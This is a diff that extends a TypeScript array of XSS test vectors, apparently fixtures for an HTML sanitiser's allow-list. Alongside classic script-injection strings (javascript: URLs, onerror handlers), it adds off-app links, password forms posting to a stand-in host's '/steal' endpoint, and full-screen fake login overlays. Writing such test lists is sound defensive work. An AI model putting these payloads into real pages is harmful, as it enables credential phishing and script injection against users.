@@ -66,4 +66,16 @@ export const XSS_VECTORS: readonly string[] = [
   `<isindex action="javascript:alert(1)" type=image>`,
   `"><img src=x onerror=alert(1)>`,
   `'';!--"<XSS>=&{()}`,
+  // Not scripts, but ways out of the app or around the learner: links the allow-list refuses,
+  // forms that post a password elsewhere, and overlays that cover the whole screen.
+  `<a href="sms:+41790000000?body=code">text us</a>`,
+  `<a href="ftp://files.xss.invalid/setup.exe">download</a>`,
+  `<a href="xmpp:support@xss.invalid?message">chat</a>`,
+  `<a href="//xss.invalid/phish">same scheme</a>`,
+  `<svg><a href="tel:+41790000000" xlink:href="sms:+41790000000"><text x="2" y="12">call</text></a></svg>`,
+  `<form action="https://xss.invalid/steal" method="post">Session expired<input type="password" name="pw"><button>Log in</button></form>`,
+  `<input type="password" form="f" formaction="https://xss.invalid/steal"><textarea>x</textarea><select><option>a</option></select>`,
+  `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">Please log in again</div>`,
+  `<div style="POSITION: FIXED !important; inset: 0">cover</div>`,
+  `<style>div { position: fixed; inset: 0; z-index: 99999 }</style>`,
 ];
